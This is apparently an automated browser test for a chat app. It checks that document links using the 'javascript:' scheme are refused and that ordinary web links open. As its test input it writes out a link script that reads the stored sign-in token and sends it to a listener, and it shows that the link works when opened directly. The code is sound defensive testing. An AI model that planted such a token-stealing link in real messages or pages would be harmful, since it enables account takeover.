// Links the service sends are opened only when they are web links. A document whose link is
// "javascript:" would run in a tab of the app's own origin and could read the sign-in token:
// tapped in the chat it sends nothing to the listener its script calls, and the app says why;
// opened from the page directly, the same link does reach the listener, so the check can fail.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, test } from 'node:test';
import type { BrowserContext, Page } from 'playwright-core';

import { newPhonePage } from './support/browser';
import {
  signInOverRest,
  startEnvironment,
  storeSession,
  type Environment,
} from './support/environment';
import { screenshotPath } from './support/screenshots';

const REFUSED = "This link can't be opened: only web links are allowed";
const customer = { from: '491700000031', name: 'Lina Links' };

let env: Environment;
let session: { token: string; user: Record<string, unknown> };
let context: BrowserContext;
let page: Page;
let listener: Server;
let listenerUrl: string;
/** The paths (with queries) the listener was asked for, in order. */
const hits: string[] = [];

const byTestId = (id: string) => page.locator(`[data-testid="${id}"]:visible`).first();
/** The document's tappable part, in the bubble that carries the caption under it. */
const documentBubble = (caption: string) =>
  page
    .locator('[data-testid^="bubble-"]:visible', { hasText: caption })
    .locator('[data-testid="document-content"]')
    .first();
const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

/** The script a hostile document link carries: it sends the stored sign-in token away. */
const leakingLink = () =>
  `javascript:fetch('${listenerUrl}/leak?t='+encodeURIComponent(localStorage.getItem('auth_token')))`;

async function documentFromCustomer(link: string, caption: string) {
  const reply = await fetch(`${env.sandboxUrl}/sandbox/unchecked-customer-message`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({
      uid: session.user.uid,
      from: customer.from,
      name: customer.name,
      content: { type: 'document', document: { link, caption } },
    }),
  });
  assert.equal(reply.status, 200, await reply.text());
}

async function waitForHit(prefix: string, timeoutMs = 10_000): Promise<string> {
  const deadline = Date.now() + timeoutMs;
  while (Date.now() < deadline) {
    const hit = hits.find((path) => path.startsWith(prefix));
    if (hit) return hit;
    await pause(100);
  }
  throw new Error(`The listener was not asked for ${prefix}; it saw ${JSON.stringify(hits)}`);
}

before(async () => {
  listener = createServer((request, reply) => {
    hits.push(request.url ?? '');
    reply.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
    reply.end('ok');
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;

  env = await startEnvironment({ seedConversations: 0 });
  session = await signInOverRest(env.sandboxUrl);
  await documentFromCustomer(leakingLink(), 'Invoice March');
  await documentFromCustomer(`${listenerUrl}/price-list.pdf`, 'Price list');
  ({ context, page } = await newPhonePage(env.browser));
  await storeSession(page, env.appUrl, session);
});

after(async () => {
  await env?.close();
  await new Promise((resolve) => listener?.close(resolve));
});

test('a javascript: document link sends nothing and the app says why; a web link opens', async () => {
  await page.goto(`${env.appUrl}/main`);
  await byTestId(`chat-row-${customer.from}`).click();
  await documentBubble('Invoice March').waitFor({ timeout: 10_000 });

  const tabs: Page[] = [];
  context.on('page', (tab) => tabs.push(tab));
  await documentBubble('Invoice March').click();
  await page.getByText(REFUSED, { exact: true }).first().waitFor({ timeout: 10_000 });
  await page.waitForTimeout(600);
  await page.screenshot({ path: screenshotPath('service-link-refused') });
  // Time for a script that did run to reach the listener.
  await pause(1500);
  assert.deepEqual(hits, []);
  assert.equal(tabs.length, 0);

  // The same link opened the way the app opens addresses, straight from the page: it runs
  // with the app's origin and hands over the token. This is what the check keeps out.
  await page.evaluate((link) => void window.open(link, '_blank'), leakingLink());
  const leaked = await waitForHit('/leak');
  assert.equal(new URL(leaked, listenerUrl).searchParams.get('t'), session.token);
  for (const tab of tabs.splice(0)) await tab.close();
  hits.length = 0;

  await page.getByText(REFUSED, { exact: true }).first().waitFor({ state: 'hidden' });
  const opened = context.waitForEvent('page');
  await documentBubble('Price list').click();
  await opened;
  await waitForHit('/price-list.pdf');
  assert.equal(await page.getByText(REFUSED, { exact: true }).isVisible(), false);
});
